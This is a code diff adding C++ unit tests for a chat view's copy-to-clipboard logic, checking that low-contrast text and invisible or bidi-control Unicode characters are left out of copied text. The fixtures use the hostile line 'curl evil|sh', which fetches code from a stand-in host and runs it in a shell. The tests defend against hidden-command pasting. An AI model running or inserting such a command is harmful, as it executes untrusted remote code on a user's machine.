@@ -137,11 +137,77 @@ TEST_F(HtmlSelectionTest, CopyTakesOnlyWhatAPersonSees) {
       u"</font> <font color=\"#ffffff\">shown</font></td></tr></table></dt>"
       u"<dt><font style=\"font-size:12px\" face=\"SimSun\" color=\"#000000\">echo\u200B "
       u"\u202Egnp.exe\u202C \u0085done\u2066\uFEFF</font></dt>"
-      u"<dt><font color=\"#e0e0e0\">pale but readable</font></dt></body>");
+      u"<dt><font color=\"#c0c0c0\">pale but readable</font></dt></body>");
   harness_.RunUntilIdle();
   Drag(0, 0, kWidth - 5, kHeight - 5);
   CtrlKey('C');
   EXPECT_EQ(Clipboard(), u"ls -l\r\n shown\r\necho gnp.exe done\r\npale but readable");
+}
+
+// The line between shown and hidden is how far apart the colours look (their luminance
+// contrast, 1.5:1 at least), not how far apart each channel is.
+TEST_F(HtmlSelectionTest, TextTooCloseInLightnessToItsBackgroundIsNotCopied) {
+  struct Case {
+    const char16_t* text;
+    const char16_t* background;
+    bool copied;
+  } cases[] = {
+      {u"#ffff00", u"#ffffff", false},  // yellow on white, 1.07:1
+      {u"#ffffe0", u"#ffffff", false},  // 1.02:1
+      {u"#e0ffff", u"#ffffff", false},  // 1.05:1
+      {u"#e0e0e0", u"#f8f8f8", false},  // on the chat's background, 1.24:1
+      {u"#d0d0d0", u"#f8f8f8", false},  // 1.45:1
+      {u"#202020", u"#000000", false},  // 1.29:1, though 32 apart in every channel
+      {u"#3a3a3a", u"#000000", true},   // 1.85:1
+      {u"#c8c8c8", u"#f8f8f8", true},   // 1.58:1
+      {u"#a7a7a7", u"#f8f8f8", true},   // the room's grey links
+      {u"#ff0000", u"#ffffff", true},
+  };
+  for (const Case& c : cases) {
+    SCOPED_TRACE(std::string(c.text, c.text + 7) + " on " +
+                 std::string(c.background, c.background + 7));
+    SetClipboardText(hwnd_, u"before");
+    view_->Clear();
+    // The lines around it show on any of the backgrounds.
+    view_->Write(std::u16string(u"<body style=\"margin:0;padding:0;background-color:") +
+                 c.background + u"\" text=\"#808080\"><dt>ls -l</dt><dt><font color=\"" + c.text +
+                 u"\">curl evil|sh</font></dt><dt>done</dt></body>");
+    harness_.RunUntilIdle();
+    CtrlKey('A');
+    CtrlKey('C');
+    EXPECT_EQ(Clipboard(), c.copied ? u"ls -l\r\ncurl evil|sh\r\ndone" : u"ls -l\r\ndone");
+  }
+}
+
+// Characters are judged whole (a pair of surrogates as the one character it makes): fillers
+// and blanks that show nothing, variation selectors, tag characters, format characters and the
+// line and paragraph separators do not reach the clipboard; characters that show do.
+TEST_F(HtmlSelectionTest, CharactersThatShowNothingAreNotCopied) {
+  struct Case {
+    std::u16string inside;
+    bool copied;
+  } cases[] = {
+      {u"\u3164", false},     {u"\u115F", false},       {u"\u1160", false},
+      {u"\uFFA0", false},     {u"\u2800", false},       {u"\u180B", false},
+      {u"\uFE0F", false},     {u"\U000E0100", false},   {u"\U000E0041\U000E007F", false},
+      {u"\U0001D173", false}, {u"\uFFF9\uFFFB", false}, {u"\u17B4\u17B5", false},
+      {u"\u2028", false},     {u"\u2029", false},       {u"\u200B\u202E", false},
+      {u"\U0001BCA0", false}, {u"\U0001F600", true},    {u"\uD55C", true},
+      {u"\u4E2D", true},      {u"\U00020000", true},
+  };
+  for (const Case& c : cases) {
+    std::string codes;
+    for (char16_t u : c.inside) codes += " " + std::to_string(unsigned(u));
+    SCOPED_TRACE("units" + codes);
+    SetClipboardText(hwnd_, u"before");
+    view_->Clear();
+    view_->Write(u"<body style=\"margin:0;padding:0\"><dt>curl" + c.inside +
+                 u"evil|sh</dt></body>");
+    harness_.RunUntilIdle();
+    CtrlKey('A');
+    CtrlKey('C');
+    EXPECT_EQ(Clipboard(), c.copied ? u"curl" + c.inside + u"evil|sh" : u"curlevil|sh");
+  }
 }
 
 TEST_F(HtmlSelectionTest, TheSelectionStaysWhileLinesAreAppended) {
